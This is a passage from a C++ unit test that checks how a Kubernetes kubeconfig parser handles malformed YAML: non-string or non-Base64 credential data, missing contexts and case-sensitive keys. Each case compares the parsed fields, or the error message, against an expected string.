       "current-context: x\ncontexts: [{name: x, context: {cluster: c, user: 3}}]\n"
       "clusters: [{name: c, cluster: {server: s}}]\nusers: [{name: u, user: {token: t}}]\n",
       "s||0||||"},
      {"data that is not a string",
       "current-context: x\ncontexts: [{name: x, context: {cluster: c, user: u}}]\n"
       "clusters: [{name: c, cluster: {server: s}}]\n"
       "users: [{name: u, user: {client-key-data: [a]}}]\n",
       "error: bad client-key-data: not a string"},
      {"data that is not Base64",
       "current-context: x\ncontexts: [{name: x, context: {cluster: c, user: u}}]\n"
       "clusters: [{name: c, cluster: {server: s}}]\n"
       "users: [{name: u, user: {client-certificate-data: \"Q0V=SVA\"}}]\n",
       "error: bad client-certificate-data: not Base64"},
      {"a current context that is not a string", "current-context: [x]\n",
       "error: no current context"},
      {"keys are exact", "Current-Context: x\n", "error: no current context"},
      {"contexts that are not a list", "current-context: x\ncontexts: {x: {cluster: c}}\n",
       "error: context \"x\" not found"},
      {"a document that is not a mapping", "[current-context]\n", "error: no current context"},
  };
  for (const Case& c : kCases) {
    SCOPED_TRACE(c.name);
    base::Result<ClusterAccess> a = ClusterAccessFromConfig(Parse(c.yaml));
    // Puts all seven fields, or the error, into one text, so each row checks the fields it does
    // not mention as well. A row that expects an error but succeeds then shows what was read. The
    // bars keep the places of empty fields: "s||0||||" is a server with checks on and nothing
    // else.
    std::string got = a ? a->server + "|" + a->ca_pem + "|" +
                              (a->insecure_skip_verify ? "1" : "0") + "|" + a->tls_server_name +
                              "|" + a->cert_pem + "|" + a->key_pem + "|" + a->token
                        : "error: " + a.error().message();
    EXPECT_EQ(got, c.want);
  }
}

}  // namespace
}  // namespace vodu::vnet::services::k8s
